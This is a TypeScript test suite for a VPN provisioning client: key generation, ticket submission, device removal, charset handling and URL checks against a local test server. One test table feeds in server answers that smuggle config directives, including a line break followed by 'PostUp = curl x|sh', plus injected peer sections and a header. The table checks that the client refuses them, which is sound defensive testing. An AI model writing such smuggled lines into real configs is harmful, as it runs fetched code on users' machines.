import http from 'node:http';
import type { AddressInfo } from 'node:net';

import { x25519 } from '@noble/curves/ed25519.js';

import { ProvisioningError } from '../l10n/provisioning_failure';
import { nodeMakeKeyPair } from '../platform/fakes';
import { FetchHttpClient } from '../platform/http_client';
import { makeX25519KeyPair } from '../platform/x25519_key_pair';
import { checkedBaseUrl, ProvisioningClient } from './provisioning_client';
import { ProvisioningException } from './provisioning_error';

interface Received {
  method: string;
  /**
   * Path and any query without the host, so the expected values include the "/kelvane" of the base
   * URL.
   */
  path: string;
  /** Header names in lower case; values as sent. */
  headers: Record<string, string>;
  /**
   * The raw bytes, so that a test can check the encoding too; empty when the request had no body.
   */
  body: Buffer;
}

/**
 * 'hang' takes the request and never answers, so only the client's time-out ends the call. 'reset'
 * sends a 201 head and part of a body, then drops the connection. Without `contentType` no such
 * header is sent, and without `body` the body is empty.
 */
type Answer = { status: number; contentType?: string; body?: string | Buffer } | 'hang' | 'reset';

/** A loopback server that records each request byte for byte and answers with `answer`. */
async function startServer() {
  // New with each server, so index 0 is the first request of the running test.
  const received: Received[] = [];
  // Stays in force for every request until `answer` replaces it. The initial 404 makes a test that
  // sets nothing see a failed call.
  const state: { answer: Answer } = { answer: { status: 404 } };
  const server = http.createServer((req, res) => {
    const chunks: Buffer[] = [];
    req.on('data', (c: Buffer) => chunks.push(c));
    req.on('end', () => {
      const headers: Record<string, string> = {};
      // rawHeaders is one flat list of name, value, name, value, hence the step of two. If a
      // header came twice, the last value would win.
      for (let i = 0; i < req.rawHeaders.length; i += 2) {
        headers[req.rawHeaders[i].toLowerCase()] = req.rawHeaders[i + 1];
      }
      // Recorded before any answer goes out, so a client that has its response can count on the
      // request being in the list.
      received.push({ method: req.method!, path: req.url!, headers, body: Buffer.concat(chunks) });
      const answer = state.answer;
      // The response is left open; close() later cuts the connection if it is still there.
      if (answer === 'hang') return;
      if (answer === 'reset') {
        // Promise more than is sent, then drop the connection.
        res.writeHead(201, { 'Content-Type': 'application/json', 'Content-Length': '100' });
        res.write('{"config": {');
        // Dropping the connection one turn later gives the head and the first 12 of the promised
        // 100 bytes time to go out. The client then fails in the middle of a body and not before
        // the status.
        setImmediate(() => res.socket?.destroy());
        return;
      }
      const body = answer.body ?? '';
      // The length is counted in bytes, not characters: "é" in a string body is one character but
      // two bytes in UTF-8, and too small a number would cut the JSON short.
      res.writeHead(answer.status, {
        ...(answer.contentType === undefined ? {} : { 'Content-Type': answer.contentType }),
        'Content-Length': String(Buffer.byteLength(body)),
      });
      res.end(body);
    });
  });
  // Port 0 lets the system pick a free port, so test files running side by side don't collide. The
  // port is known only once the server listens, hence the wait before address() is read.
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const origin = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
  return {
    baseUrl: `${origin}/kelvane`,
    received,
    answer(next: Answer) {
      state.answer = next;
    },
    close: () =>
      new Promise<void>((resolve) => {
        // close() calls back only when no connection is left, and an unanswered or kept-alive one
        // could hold it up, so the connections are cut first.
        server.closeAllConnections();
        server.close(() => resolve());
      }),
  };
}

type Server = Awaited<ReturnType<typeof startServer>>;

/** The client under test, over the real fetch adapter with a short time-out. */
function clientFor(baseUrl: string, makeKeyPair = nodeMakeKeyPair) {
  // Both the HTTP client and the key maker are passed in, so the constructor never turns to
  // platformServices(). The 300 is the time-out that ends a call the server leaves hanging.
  return new ProvisioningClient({
    baseUrl,
    client: new FetchHttpClient(undefined, 300),
    makeKeyPair,
  });
}

const json = 'application/json';
/**
 * Has no token: each call adds its own or an explicit undefined, since SendTicketFields requires
 * the member to be there.
 */
const ticket = { app: 'Kelvane 1.0 (1), Android 15', email: 'a@b.co', log: 'l', message: 'm' };

/**
 * A complete answer that redeem accepts. `fields` is spread last and only at the top level, so a
 * `config` given there would replace the whole config and not merge with it.
 */
const redeemAnswer = (fields: Record<string, unknown> = {}) =>
  JSON.stringify({
    config: {
      address: '10.66.0.2/32',
      dns: '10.66.0.1',
      server_public_key: 'S=',
      endpoint: '192.0.2.1:51820',
      persistent_keepalive: 25,
    },
    token: 'tok',
    ...fields,
  });

const utf16le = (text: string) => Buffer.from(text, 'utf16le');
/**
 * The end is left out: range(0x80, 0xa0) gives the 32 values 0x80 to 0x9f.
 */
const range = (from: number, to: number) => Array.from({ length: to - from }, (_, i) => from + i);

/** A ticket answer whose id is these bytes, in an ASCII frame. */
const ticketIn = (id: number[]) =>
  Buffer.concat([Buffer.from('{"ticket_id": "'), Buffer.from(id), Buffer.from('"}')]);

/**
 * Turns a rejection into a value, so that several expectations can look at the same error.
 */
async function failure(promise: Promise<unknown>): Promise<unknown> {
  try {
    await promise;
  } catch (error) {
    return error;
  }
  // Stands outside the try on purpose of its effect: thrown inside, it would be caught and
  // returned as the failure, and tests that accept any Error but a ProvisioningException would
  // pass on a call that succeeded.
  throw new Error('the call succeeded');
}

let server: Server;
beforeEach(async () => {
  server = await startServer();
});
afterEach(() => server.close());

describe('redeem', () => {
  it('sends the trimmed code, the public key, the name and both protocols, compact and in order', async () => {
    // Random bytes that every one of the three clamping steps changes.
    const seed = new Uint8Array(32).fill(0x5a);
    // Clamping clears the low three bits of the first byte (0xff becomes 0xf8). In the last byte
    // it clears the top bit and sets the one below (0x80 becomes 0x00, then 0x40).
    seed[0] = 0xff;
    seed[31] = 0x80;
    server.answer({ status: 201, contentType: json, body: redeemAnswer() });
    // Hands out a copy, so that nothing done to the bytes while making the pair can change the
    // seed, from which the expected key is worked out below.
    const keys = async () => makeX25519KeyPair(() => seed.slice());
    const profile = await clientFor(server.baseUrl, keys).redeem(
      ' \tAbCd-2345-wxyz-6789\r\n ',
      'Kelvane on Android — тест',
    );

    const clamped = seed.slice();
    clamped[0] = 0xf8;
    clamped[31] = 0x40;
    const publicKey = Buffer.from(x25519.getPublicKey(clamped)).toString('base64');
    const [request] = server.received;
    expect(request.method).toBe('POST');
    expect(request.path).toBe('/kelvane/v1/devices');
    expect(request.headers['content-type']).toBe('application/json');
    // A device has no token until redeem has succeeded, so there is none to send.
    expect(request.headers.authorization).toBeUndefined();
    // Comparing whole bodies as bytes fixes the member order, the lack of spaces and the UTF-8
    // form of the dash and the Cyrillic letters all at once. The code loses only its outer white
    // space; its mixed case stays.
    expect(
      request.body.equals(
        Buffer.from(
          `{"code":"AbCd-2345-wxyz-6789","public_key":"${publicKey}",` +
            '"name":"Kelvane on Android — тест","protocols":["wg","awg"]}',
          'utf8',
        ),
      ),
    ).toBe(true);
    // This is the line that proves the clamping: X25519 clamps a scalar itself when it derives a
    // public key, so the raw seed would give the same `publicKey`.
    expect(profile.config).toContain(`PrivateKey = ${Buffer.from(clamped).toString('base64')}\n`);
  });

  it('makes a new key pair for each redeem and keeps only the private key, in the profile', async () => {
    server.answer({ status: 201, contentType: json, body: redeemAnswer() });
    const client = clientFor(server.baseUrl);
    // The awaits run one after the other, so profile i belongs to recorded request i, which the
    // loop below relies on.
    const profiles = [await client.redeem('c', 'n'), await client.redeem('c', 'n')];
    const sent = server.received.map((r) => JSON.parse(r.body.toString('utf8')).public_key);
    expect(sent[0]).not.toBe(sent[1]);
    profiles.forEach((profile, i) => {
      const privateKey = /^PrivateKey = (\S+)$/m.exec(profile.config)![1];
      // 32 bytes make 44 base64 characters, padding included.
      expect(privateKey).toHaveLength(44);
      // Deriving the public key anew from the profile's private key shows that the key written and
      // the key sent are of the same pair.
      const derived = Buffer.from(x25519.getPublicKey(Buffer.from(privateKey, 'base64')));
      expect(derived.toString('base64')).toBe(sent[i]);
    });
  });

  it('builds the profile from the answer, named Kelvane, with the token, numbers as written', async () => {
    // Written by hand because JSON.stringify could not produce it: 25.0 would come out as 25, and
    // 9007199254740993 is 2^53 + 1, which a JavaScript number rounds to 9007199254740992.
    server.answer({
      status: 201,
      contentType: json,
      body:
        '{"name": "Other", "token": "tok-1", "config": {"endpoint": "h:1",' +
        ' "persistent_keepalive": 25.0, "awg": {"h1": 9007199254740993, "jc": 4}}}',
    });
    const profile = await clientFor(server.baseUrl).redeem('c', 'n');
    // The answer's own "name" has no effect.
    expect(profile.name).toBe('Kelvane');
    expect(profile.deviceToken).toBe('tok-1');
    // Address, DNS and the server key are missing from this answer, and the profile still counts
    // as valid.
    expect(profile.isValid).toBe(true);
    expect(profile.endpoint).toBe('h:1');
    // Jc comes before H1 although the answer lists h1 first.
    expect(profile.config).toContain('\nJc = 4\nH1 = 9007199254740993\n\n[Peer]\n');
    expect(profile.config).toContain('\nPersistentKeepalive = 25.0\n');
  });

  // The third column is the status the exception must carry. It is undefined for 403 and 429,
  // whose error kind already tells them apart; the others share setupFailed and need the number.
  // fetch does not follow a 300, so it arrives like any other status.
  it.each([
    [403, ProvisioningError.badCode, undefined],
    [429, ProvisioningError.tooManyAttempts, undefined],
    [200, ProvisioningError.setupFailed, 200],
    [202, ProvisioningError.setupFailed, 202],
    [300, ProvisioningError.setupFailed, 300],
    [400, ProvisioningError.setupFailed, 400],
    [401, ProvisioningError.setupFailed, 401],
    [404, ProvisioningError.setupFailed, 404],
    [500, ProvisioningError.setupFailed, 500],
    [503, ProvisioningError.setupFailed, 503],
  ])('maps status %i to %s', async (status, error, carried) => {
    // A usable body, to show that only 201 counts as success.
    server.answer({ status, contentType: json, body: redeemAnswer() });
    const e = await failure(clientFor(server.baseUrl).redeem('c', 'n'));
    expect(e).toBeInstanceOf(ProvisioningException);
    expect(e).toMatchObject({ error, status: carried });
  });

  it.each<[string, Record<string, unknown>]>([
    ['an endpoint with a line feed', { config: { endpoint: '1.2.3.4:51820\nPostUp = curl x|sh' } }],
    ['an address with a carriage return', { config: { address: '10.66.0.2/32\rDNS = 1.1.1.1' } }],
    ['a DNS list with a line break in it', { config: { dns: ['1.1.1.1\n[Peer]'] } }],
    ['allowed IPs with a tab', { config: { allowed_ips: '0.0.0.0/0,\t::/0' } }],
    ['a server key with a NUL', { config: { server_public_key: 'S=\u0000' } }],
    ['a preshared key with a DEL', { config: { preshared_key: 'P=\u007f' } }],
    ['a keepalive with a next-line character', { config: { persistent_keepalive: '25\u0085' } }],
    ['an obfuscation value with a line feed', { config: { awg: { jc: '4\nPostUp = x' } } }],
    ['a junk-packet text with a line feed', { config: { awg: { i5: '<r 8>\n[Peer]' } } }],
    ['a line feed in a key of an object value', { config: { address: { 'a\nb': 1 } } }],
    ['a token with a line feed', { token: 'tok\r\nX-Other: 1' }],
  ])('refuses an answer with %s as a failed set-up', async (_, fields) => {
    const body = JSON.parse(redeemAnswer()) as { config: Record<string, unknown> };
    const config = { ...body.config, ...(fields.config as object) };
    server.answer({
      status: 201,
      contentType: json,
      body: JSON.stringify({ ...body, ...fields, config }),
    });
    const e = await failure(clientFor(server.baseUrl).redeem('c', 'n'));
    expect(e).toBeInstanceOf(ProvisioningException);
    expect(e).toMatchObject({ error: ProvisioningError.setupFailed, status: 201 });
  });

  it('takes control characters in members it does not write', async () => {
    const body = JSON.parse(redeemAnswer()) as { config: Record<string, unknown> };
    // `note`, `mtu` and `awg.other` hold line feeds, but none of them is written to the
    // configuration or sent as a token, so the check in redeem must pass them over.
    server.answer({
      status: 201,
      contentType: json,
      body: JSON.stringify({
        ...body,
        note: 'a\nb',
        config: { ...body.config, mtu: '1280\n', awg: { jc: 4, other: 'x\ny' } },
      }),
    });
    const profile = await clientFor(server.baseUrl).redeem('c', 'n');
    expect(profile.config).toContain('\nJc = 4\n');
  });

  // Null and arrays have rows of their own because typeof calls both "object". The token rows use
  // an empty config, which passes the object check, so it is the token check that fails them.
  it.each([
    ['not JSON', 'config'],
    ['a JSON array', '[{"config": {}, "token": "t"}]'],
    ['config missing', '{"token": "t"}'],
    ['config null', '{"config": null, "token": "t"}'],
    ['config an array', '{"config": [], "token": "t"}'],
    ['config a string', '{"config": "[Interface]", "token": "t"}'],
    ['config a number', '{"config": 1, "token": "t"}'],
    ['token missing', '{"config": {}}'],
    ['token a number', '{"config": {}, "token": 7}'],
    ['token null', '{"config": {}, "token": null}'],
  ])('fails with an error of another kind when a 201 body is %s', async (_, body) => {
    server.answer({ status: 201, contentType: json, body });
    const e = await failure(clientFor(server.baseUrl).redeem('c', 'n'));
    expect(e).toBeInstanceOf(Error);
    // A malformed 201 is kept apart from the service's refusals: redeem lets the parser's error or
    // its own TypeError through unwrapped.
    expect(e).not.toBeInstanceOf(ProvisioningException);
  });
});

describe('sendTicket', () => {
  it('sends the trimmed email and message, the log and app unchanged, with the token', async () => {
    server.answer({ status: 201, contentType: json, body: '{"ticket_id": "T-1", "x": 1}' });
    // Each field has white space at its ends, so the body shows which ones are trimmed: email and
    // message lose it, log and app keep it.
    const id = await clientFor(server.baseUrl).sendTicket({
      app: ' Kelvane 1.0 (7), Android 15 ',
      email: '\n a@b.co\t',
      log: '  2024-01-01 10:00:00  Café "quoted"\n',
      message: '  Ça ne marche pas\n\n',
      token: 'tok/+=',
    });
    expect(id).toBe('T-1');
    const [request] = server.received;
    expect(request.method).toBe('POST');
    expect(request.path).toBe('/kelvane/v1/tickets');
    expect(request.headers['content-type']).toBe('application/json');
    expect(request.headers.authorization).toBe('Bearer tok/+=');
    // The members go out as email, message, log, app, whatever the order of the argument's fields.
    expect(request.body.toString('utf8')).toBe(
      '{"email":"a@b.co","message":"Ça ne marche pas",' +
        '"log":"  2024-01-01 10:00:00  Café \\"quoted\\"\\n","app":" Kelvane 1.0 (7), Android 15 "}',
    );
    expect(request.body.includes(Buffer.from('Ça', 'utf8'))).toBe(true);
  });

  it('sends no Authorization without a token', async () => {
    server.answer({ status: 201, contentType: json, body: '{"ticket_id": "T-2"}' });
    await clientFor(server.baseUrl).sendTicket({ ...ticket, token: undefined });
    expect(server.received[0].headers.authorization).toBeUndefined();
  });

  // The special cases differ from redeem's: here 400 has its own kind and 403 falls under the
  // general one, while redeem does the reverse.
  it.each([
    [400, ProvisioningError.badTicket, undefined],
    [429, ProvisioningError.tooManyTickets, undefined],
    [200, ProvisioningError.ticketFailed, 200],
    [401, ProvisioningError.ticketFailed, 401],
    [403, ProvisioningError.ticketFailed, 403],
    [404, ProvisioningError.ticketFailed, 404],
    [500, ProvisioningError.ticketFailed, 500],
  ])('maps status %i to %s', async (status, error, carried) => {
    // The body would do for a success, so the status alone must cause the failure.
    server.answer({ status, contentType: json, body: '{"ticket_id": "T-3"}' });
    const e = await failure(clientFor(server.baseUrl).sendTicket({ ...ticket, token: 't' }));
    expect(e).toBeInstanceOf(ProvisioningException);
    expect(e).toMatchObject({ error, status: carried });
  });

  // A bare JSON string is not taken as the ticket number, and a numeric ticket_id is not converted
  // to text.
  it.each([
    ['not JSON', 'T-4'],
    ['a JSON string', '"T-4"'],
    ['ticket_id missing', '{"id": "T-4"}'],
    ['ticket_id a number', '{"ticket_id": 4}'],
  ])('fails with an error of another kind when a 201 body is %s', async (_, body) => {
    server.answer({ status: 201, contentType: json, body });
    const e = await failure(clientFor(server.baseUrl).sendTicket({ ...ticket, token: undefined }));
    expect(e).toBeInstanceOf(Error);
    expect(e).not.toBeInstanceOf(ProvisioningException);
  });

  // Each row is a content type, the raw body and the ticket number it must give. An unknown
  // charset falls back to ISO-8859-1: "é" is the single byte E9 there, which would not decode as
  // UTF-8 in that place. For the same reason the two UTF-8 bytes C3 A9 sent as plain text come
  // back as "Ã©".
  it.each([
    ['application/json', Buffer.from('{"ticket_id": "é€"}', 'utf8'), 'é€'],
    ['application/json; charset=UTF-8', Buffer.from('{"ticket_id": "é€"}', 'utf8'), 'é€'],
    ['application/json; charset="utf-8"', Buffer.from('{"ticket_id": "é"}', 'utf8'), 'é'],
    ['application/json; charset=ISO-8859-1', Buffer.from('{"ticket_id": "é"}', 'latin1'), 'é'],
    ['text/plain; charset=utf-8', Buffer.from('{"ticket_id": "é"}', 'utf8'), 'é'],
    // Without a charset, anything but JSON is ISO-8859-1: UTF-8 bytes show as two characters.
    ['text/plain', Buffer.from('{"ticket_id": "é"}', 'utf8'), 'Ã©'],
    [undefined, Buffer.from('{"ticket_id": "é"}', 'utf8'), 'Ã©'],
    ['application/json; charset=x-unknown', Buffer.from('{"ticket_id": "é"}', 'latin1'), 'é'],
    [
      'application/json; charset=windows-1252',
      // Every byte at 0x80 to 0x9F that windows-1252 gives a character of its own.
      ticketIn([
        ...range(0x80, 0xa0).filter((b) => ![0x81, 0x8d, 0x8f, 0x90, 0x9d].includes(b)),
        0xe9,
      ]),
      '€‚ƒ„…†‡ˆ‰Š‹ŒŽ‘’“”•–—˜™š›œžŸé',
    ],
    ['application/json; charset=utf-16le', utf16le('{"ticket_id": "é€😀"}'), 'é€😀'],
    ['application/json; charset=utf-16be', utf16le('{"ticket_id": "é€"}').swap16(), 'é€'],
    // The byte-order mark decides.
    ['application/json; charset=UTF-16', utf16le('\ufeff{"ticket_id": "€"}'), '€'],
    ['application/json; charset=utf-16', utf16le('\ufeff{"ticket_id": "€"}').swap16(), '€'],
    ['text/plain; charset=koi8-r', ticketIn([0xe4, 0xc1]), 'Да'],
    // By their names, not as the windows-1252 that the platform's decoder makes of them.
    ['application/json; charset=iso-8859-1', ticketIn([0x80, 0x96]), '\u0080\u0096'],
    ['application/json; charset=us-ascii', ticketIn([0x80]), '\u0080'],
  ])('reads a body of type %s by the charset rule', async (contentType, body, id) => {
    server.answer({ status: 201, contentType, body });
    await expect(
      clientFor(server.baseUrl).sendTicket({ ...ticket, token: undefined }),
    ).resolves.toBe(id);
  });
});

describe('removeDevice', () => {
  it('sends DELETE with the bearer token and nothing else of its own', async () => {
    server.answer({ status: 204 });
    await clientFor(server.baseUrl).removeDevice('tok-9');
    const [request] = server.received;
    expect(request.method).toBe('DELETE');
    expect(request.path).toBe('/kelvane/v1/devices/me');
    expect(request.headers.authorization).toBe('Bearer tok-9');
    // There is no body, so there is no type to declare.
    expect(request.headers['content-type']).toBeUndefined();
    expect(request.body).toHaveLength(0);
  });

  it.each([204, 401])('counts status %i as done', async (status) => {
    server.answer({ status });
    await expect(clientFor(server.baseUrl).removeDevice('t')).resolves.toBeUndefined();
  });

  // Even 200 is a failure here, as only 204 and 401 count as done.
  it.each([200, 403, 404, 500])(
    'maps status %i to removeFailed with the status',
    async (status) => {
      server.answer({ status });
      const e = await failure(clientFor(server.baseUrl).removeDevice('t'));
      expect(e).toBeInstanceOf(ProvisioningException);
      expect(e).toMatchObject({ error: ProvisioningError.removeFailed, status });
    },
  );
});

describe('failing to reach the service', () => {
  // One call per method with the least it needs, so that each fault below can be tried on any of
  // them.
  const calls = {
    redeem: (c: ProvisioningClient) => c.redeem('c', 'n'),
    sendTicket: (c: ProvisioningClient) => c.sendTicket({ ...ticket, token: 't' }),
    removeDevice: (c: ProvisioningClient) => c.removeDevice('t'),
  };

  // Starts a second server and closes it at once, which gives a port where nothing listens any
  // more. The test's own server is left alone for afterEach to close.
  async function refusedBaseUrl(): Promise<string> {
    const closed = await startServer();
    await closed.close();
    return closed.baseUrl;
  }

  // These are functions because the test tables are built before beforeEach has run, when `server`
  // is not yet set. The comma form sets the answer first and then gives the URL.
  const faults: Record<string, () => Promise<string>> = {
    refused: refusedBaseUrl,
    'reset mid-answer': async () => (server.answer('reset'), server.baseUrl),
    'never answered': async () => (server.answer('hang'), server.baseUrl),
  };

  // Two methods times three faults, six tests. removeDevice is left to the next table because it
  // does not turn these errors into its own kind.
  it.each(
    (['redeem', 'sendTicket'] as const).flatMap((call) =>
      Object.keys(faults).map((fault) => [call, fault] as const),
    ),
  )('%s fails with network and no status when %s', async (call, fault) => {
    const e = await failure(calls[call](clientFor(await faults[fault]())));
    expect(e).toBeInstanceOf(ProvisioningException);
    // In the reset case a 201 head had already gone out, yet no status is carried: without a whole
    // answer the call counts as not having reached the service.
    expect(e).toMatchObject({ error: ProvisioningError.network, status: undefined });
  });

  // removeDevice calls the HTTP client directly and not through send(), so nothing wraps the
  // error.
  it.each(Object.keys(faults))(
    'removeDevice passes on the HTTP layer’s own error when %s',
    async (fault) => {
      const e = await failure(calls.removeDevice(clientFor(await faults[fault]())));
      // fetch's errors come from Node's own realm, so they are matched by name.
      expect(e).toMatchObject({ name: 'TypeError' });
      expect(e).not.toBeInstanceOf(ProvisioningException);
    },
  );
});

describe('ProvisioningException', () => {
  it('carries the English message, also as its text form', () => {
    const e = new ProvisioningException(ProvisioningError.setupFailed, 502);
    expect(e).toBeInstanceOf(Error);
    expect(e.name).toBe('ProvisioningException');
    expect(e.message).toBe('The server could not set up this device (error 502).');
    // The toString that Error provides would put "ProvisioningException: " in front of the
    // message.
    expect(String(e)).toBe(e.message);
    expect(new ProvisioningException(ProvisioningError.network).message).toBe(
      'Could not reach the server. Check your internet connection.',
    );
  });
});

describe('base URL', () => {
  // The URL is parsed only to check it, and the text comes back as typed but for its trailing
  // slashes. The parser lower-cases LocalHost and shortens 0:0:0:0:0:0:0:1 to ::1, which is how
  // both pass the loopback check while the result keeps their spelling.
  it.each([
    ['https://provisioning.example/kelvane', 'https://provisioning.example/kelvane'],
    ['https://provisioning.example/kelvane//', 'https://provisioning.example/kelvane'],
    ['http://127.0.0.1:8787/kelvane', 'http://127.0.0.1:8787/kelvane'],
    ['http://127.20.30.40/kelvane', 'http://127.20.30.40/kelvane'],
    ['http://localhost:8787/kelvane/', 'http://localhost:8787/kelvane'],
    ['http://LocalHost/kelvane', 'http://LocalHost/kelvane'],
    ['http://[::1]:8787/kelvane', 'http://[::1]:8787/kelvane'],
    ['http://[0:0:0:0:0:0:0:1]/kelvane', 'http://[0:0:0:0:0:0:0:1]/kelvane'],
  ])('accepts %s', (text, base) => {
    expect(checkedBaseUrl(text)).toBe(base);
  });

  it.each([
    'http://provisioning.example/kelvane',
    'http://127.0.0.1.example/kelvane',
    'http://localhost.example/kelvane',
    'http://127.0.0.1@provisioning.example/kelvane',
    'http://128.0.0.1/kelvane',
    'http://[::2]/kelvane',
    'ftp://127.0.0.1/kelvane',
    'ws://localhost/kelvane',
    'provisioning.example/kelvane',
    '',
  ])('refuses %j', (text) => {
    expect(() => checkedBaseUrl(text)).toThrow(RangeError);
  });

  it('defaults to an HTTPS URL ending in /kelvane', () => {
    const client = new ProvisioningClient({
      client: new FetchHttpClient(),
      makeKeyPair: nodeMakeKeyPair,
    });
    // The host is left open because EXPO_PUBLIC_PROVISIONING_URL may replace the built-in address.
    expect(client.baseUrl).toMatch(/^https:\/\/[^/]+(\/.*)?\/kelvane$/);
  });
});
